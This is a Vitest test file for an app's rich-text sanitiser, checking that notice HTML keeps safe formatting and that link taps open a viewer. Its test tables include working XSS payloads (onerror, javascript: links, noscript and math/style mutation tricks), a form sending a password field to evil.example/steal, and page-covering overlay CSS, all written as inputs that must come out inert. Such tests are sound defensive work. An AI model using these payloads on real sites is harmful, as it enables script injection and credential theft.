// The sanitiser needs a standard HTML parser and node iterator; happy-dom's let markup through.
// @vitest-environment jsdom
import { render } from 'lit-html';
import { afterEach, describe, expect, it } from 'vitest';
import { clearFontSize, clearHtml } from '../../framework/helpers';
import { Uri } from '../../framework/uri';
import { runtime } from '../../runtime';
import type { FakeRuntime } from '../../runtime/fake';
import { publicationDetailView } from './publication-detail';
import { cleanRichText, richText } from './rich-text';

/** A notice as the server's editor writes it. */
const NOTICE =
  '<h2 style="font-size: 22px; text-align: center;">关于开展秋季消防安全演练的通知</h2>' +
  '<p style="font-size:16px;line-height:2;text-indent:2em">各年级、各处室：</p>' +
  '<ol><li style="font-size:15px">14:30 警报响起；</li><li>14:40 操场集合。</li></ol>' +
  '<p class="MsoNormal" style="font-size:12pt;line-height:1.5;color:#333">逾期未交的，暂停上岗。&nbsp;</p>' +
  '<p style="font:bold;text-align:right"><span style="font-size:14px;font-family:宋体">安全办</span></p>' +
  '<img src="data:image/svg+xml;base64,PHN2Zy8+" alt="疏散路线示意" style="width:100%">';

describe('clearFontSize and clearHtml on a notice body', () => {
  it('clearFontSize leaves the body as it was but for font sizes, fonts and line heights', () => {
    expect(clearFontSize(NOTICE)).toBe(
      '<h2 style=" text-align: center;">关于开展秋季消防安全演练的通知</h2>' +
        '<p style="text-indent:2em">各年级、各处室：</p>' +
        '<ol><li style="">14:30 警报响起；</li><li>14:40 操场集合。</li></ol>' +
        // Only one run of letters and digits goes with the name: the ".5" of "1.5" stays behind.
        '<p class="MsoNormal" style=".5;color:#333">逾期未交的，暂停上岗。&nbsp;</p>' +
        '<p style="text-align:right"><span style="font-family:宋体">安全办</span></p>' +
        '<img src="data:image/svg+xml;base64,PHN2Zy8+" alt="疏散路线示意" style="width:100%">',
    );
  });

  it('clearHtml gives the words of the body, entities as written', () => {
    expect(clearHtml(NOTICE)).toBe(
      '关于开展秋季消防安全演练的通知各年级、各处室：14:30 警报响起；14:40 操场集合。逾期未交的，暂停上岗。&nbsp;安全办',
    );
    // A lone "<" runs to the next tag's end: the summary loses those words, but never shows markup.
    expect(clearHtml('<p>体温 < 37.3 ℃</p><p>正常</p>')).toBe('体温 正常');
  });
});

describe('rich text as page content', () => {
  afterEach(() => {
    document.body.replaceChildren();
    delete (window as unknown as { pwned?: number }).pwned;
  });

  it('keeps headings, lists, tables, pictures and inline styles', () => {
    const host = document.createElement('div');
    host.append(richText(NOTICE + '<table><tr><td><strong>初一</strong></td></tr></table>'));
    expect(host.querySelector('h2')?.getAttribute('style')).toBe('text-align: center;');
    expect(host.querySelectorAll('ol > li')).toHaveLength(2);
    expect(host.querySelector('img')?.getAttribute('src')).toBe('data:image/svg+xml;base64,PHN2Zy8+');
    expect(host.querySelector('td strong')?.textContent).toBe('初一');
    expect(host.innerHTML).not.toMatch(/font-size|line-height|font:/);
  });

  it('gives nothing for no body', () => {
    expect(cleanRichText(null)).toBe('');
    expect(richText(undefined).childNodes).toHaveLength(0);
  });

  const RUNNABLE = [
    'script',
    'style',
    'link',
    'meta',
    'base',
    'iframe',
    'frame',
    'frameset',
    'object',
    'embed',
  ];
  const FORM = ['form', 'input', 'button', 'select', 'option', 'textarea'];
  const ADDRESS_ATTRS = ['href', 'src', 'xlink:href', 'action', 'formaction', 'srcdoc', 'data', 'background'];

  /** Why a fragment is not inert, or "" when it is. */
  function liveParts(fragment: DocumentFragment): string[] {
    const found: string[] = [];
    for (const el of fragment.querySelectorAll('*')) {
      const name = el.localName.toLowerCase();
      if (RUNNABLE.includes(name) || FORM.includes(name)) found.push(`<${name}>`);
      for (const attr of el.attributes) {
        const attrName = attr.name.toLowerCase();
        if (attrName.startsWith('on')) found.push(`${name}[${attrName}]`);
        if (
          ADDRESS_ATTRS.includes(attrName) &&
          /^\s*(javascript|vbscript|data:text\/html)/i.test(attr.value.replace(/[\s\p{Cc}]/gu, ''))
        ) {
          found.push(`${name}[${attrName}=${attr.value}]`);
        }
      }
    }
    return found;
  }

  it.each([
    ['a picture whose loading fails', '<img src=x onerror="window.pwned=1">'],
    ['a script', '<p>通知</p><script>window.pwned=1</script>'],
    // The font cleaner runs first and would join this into a script: the sanitiser has to come after it.
    ['a script that the font cleaner joins', '<scrfont-size:1px;ipt>window.pwned=1</scrfont:0;ipt>'],
    ['an svg with onload', '<svg onload="window.pwned=1"><circle r="4"/></svg>'],
    ['a script link', '<a href="javascript:window.pwned=1">点我</a>'],
    ['a script link in mixed case and with a tab', '<a href="jav\tasCRipt:window.pwned=1">点我</a>'],
    ['an svg script link', '<svg><a xlink:href="javascript:window.pwned=1"><text>x</text></a></svg>'],
    [
      'a frame',
      '<iframe src="javascript:window.pwned=1"></iframe><iframe srcdoc="<script>parent.pwned=1</script>"></iframe>',
    ],
    [
      'a form posting elsewhere',
      '<form action="https://evil.example/steal"><input name="pwd"><button formaction="javascript:window.pwned=1">提交</button></form>',
    ],
    [
      'a page-wide style sheet',
      '<style>body{display:none}</style><link rel="stylesheet" href="https://evil.example/x.css">',
    ],
    [
      'an object and an embed',
      '<object data="javascript:window.pwned=1"></object><embed src="javascript:window.pwned=1">',
    ],
    [
      'a refresh and a base address',
      '<meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/">',
    ],
    [
      'markup hidden in noscript',
      '<noscript><p title="</noscript><img src=x onerror=window.pwned=1>"></p></noscript>',
    ],
    [
      'a mutating math and style nest',
      '<math><mtext><table><mglyph><style><img src=x onerror=window.pwned=1></style></mglyph></table></mtext></math>',
    ],
    [
      'an event on an opened details',
      '<details open ontoggle="window.pwned=1"><summary>更多</summary></details>',
    ],
    ['a video source that fails', '<video><source onerror="window.pwned=1"></video>'],
    ['an html data address', '<a href="data:text/html,<script>parent.pwned=1</script>">打开</a>'],
  ])('%s comes out inert', async (_name, body) => {
    const fragment = richText(body);
    expect(liveParts(fragment)).toEqual([]);
    expect(cleanRichText(body)).not.toMatch(/<script|onerror|onload|ontoggle|javascript:/i);
    document.body.append(fragment);
    await new Promise((resolve) => setTimeout(resolve, 20));
    expect((window as unknown as { pwned?: number }).pwned).toBeUndefined();
  });
});

describe('links in a shown body', () => {
  afterEach(() => document.body.replaceChildren());

  /** Shows a notice with `body` on the notice detail page and taps the body's first link (its text). */
  function tapLink(body: string) {
    history.replaceState(null, '', '/app/notice/notice_detail.html');
    const page = document.body.appendChild(document.createElement('div'));
    render(publicationDetailView('通知公告详情', { title: '通知', time: '', body }), page);
    const link = page.querySelector('.publication-body a')!;
    const target = link.firstElementChild ?? link;
    const followed = target.dispatchEvent(new MouseEvent('click', { bubbles: true, cancelable: true }));
    const opened = (runtime() as FakeRuntime).views.opened.map(({ url, id }) => ({ url, id }));
    return { followed, opened, address: location.pathname };
  }

  const viewer = (address: string) => [{ url: '/app/webview.html?page=' + address, id: 'webview' }];

  it.each([
    [
      'a web page, in the viewer',
      '<a href="https://example.org/a?b=1&c=%E4%B8%AD">说明</a>',
      viewer('https%253A//example.org/a%253Fb%253D1%2526c%253D%2525E4%2525B8%2525AD'),
    ],
    [
      'a tap on the text inside a link',
      '<a href="http://example.org/"><b>说明</b></a>',
      viewer('http%253A//example.org/'),
    ],
    [
      'a page of the app, as a view',
      '<a href="notice_list.html?x=1">列表</a>',
      [{ url: 'ORIGIN/app/notice/notice_list.html?x=1', id: 'notice_list' }],
    ],
    ['a script address', '<a href="javascript:alert(1)">点我</a>', []],
    ['a mail address', '<a href="mailto:office@example.org">写信</a>', []],
    ['a phone number', '<a href="tel:10086">拨打</a>', []],
    ['a link without an address', '<a>无</a>', []],
  ])('%s: opens as listed, and never navigates the view', (_name, body, opened) => {
    const tap = tapLink(body);
    expect(tap.followed).toBe(false);
    expect(tap.opened).toEqual(opened.map((o) => ({ ...o, url: o.url.replace('ORIGIN', location.origin) })));
    expect(tap.address).toBe('/app/notice/notice_detail.html');
  });

  it('a web address reaches the viewer as it stands, its own escapes too', () => {
    const href = 'https://example.org/%E6%90%9C%E7%B4%A2?q=%E5%AE%89%E5%85%A8&x=a%2Bb#top';
    const [opened] = tapLink(`<a href="${href}">搜索</a>`).opened;
    // What the viewer does with its query: `query`, then the legacy unescape once more.
    expect(unescape(Uri.query('page', location.origin + opened!.url)!)).toBe(href);
  });

  it('a link to a place in the body scrolls as usual', () => {
    const tap = tapLink('<a href="#part2">第二部分</a><h3 id="part2">二</h3>');
    expect(tap.followed).toBe(true);
    expect(tap.opened).toEqual([]);
  });
});

describe('inline styles of a body', () => {
  const OVERLAY = 'position:fixed;left:0;top:0;width:100vw;height:100vh;z-index:2147483647;background:#fff';

  /** The style attribute that the first element of `body` keeps; null when it keeps none. */
  const kept = (body: string) => {
    const host = document.createElement('div');
    host.append(richText(body));
    return host.firstElementChild!.getAttribute('style');
  };

  it.each([
    [
      'an overlay over the whole page',
      `<div style="${OVERLAY}">点此继续</div>`,
      'background-color: rgb(255, 255, 255);',
    ],
    [
      'an overlay whose property names are escaped',
      '<div style="posit\\69 on:fixed;z-ind\\65x:9">x</div>',
      null,
    ],
    ['a body moved or turned', '<p style="transform:rotate(180deg);margin-top:-400px;inset:0">x</p>', null],
    ['a picture drawn over the page', '<img src="a.png" style="position:absolute;top:0;width:100%">', null],
    [
      'a background picture from elsewhere',
      '<p style="background:#ff0 url(https://evil.example/t.png)">x</p>',
      'background-color: rgb(255, 255, 0);',
    ],
    [
      'colours',
      '<span style="color:#c00;background-color:#ff0">要</span>',
      'color: rgb(204, 0, 0); background-color: rgb(255, 255, 0);',
    ],
    [
      'weight, slant and decoration',
      '<span style="font-weight:bold;font-style:italic;text-decoration:underline">要</span>',
      'font-weight: bold; font-style: italic; text-decoration: underline;',
    ],
    [
      'a decoration by its longhands',
      '<s style="text-decoration-line:line-through;text-decoration-color:red">旧</s>',
      'text-decoration-line: line-through; text-decoration-color: red;',
    ],
    [
      'alignment and indent',
      '<p style="text-align:center;text-indent:2em">要</p>',
      'text-align: center; text-indent: 2em;',
    ],
    ['a colour beside a size', '<p style="color:red;width:9999px">要</p>', 'color: red;'],
  ])('%s', (_name, body, style) => {
    expect(kept(body)).toBe(style);
  });

  it.each([
    ['a picture without a text gets an empty one', '<img src="a.png">', ''],
    ['a picture keeps its own text', '<img src="a.png" alt="疏散路线">', '疏散路线'],
  ])('%s', (_name, body, alt) => {
    const host = document.createElement('div');
    host.append(richText(body));
    expect(host.querySelector('img')!.getAttribute('alt')).toBe(alt);
  });

  it('leaves the style attributes of the rest of the view alone', async () => {
    const { default: DOMPurify } = await import('dompurify');
    richText('<p style="position:fixed">x</p>');
    expect(DOMPurify.sanitize('<p style="position:fixed">x</p>')).toBe('<p style="position:fixed">x</p>');
  });
});
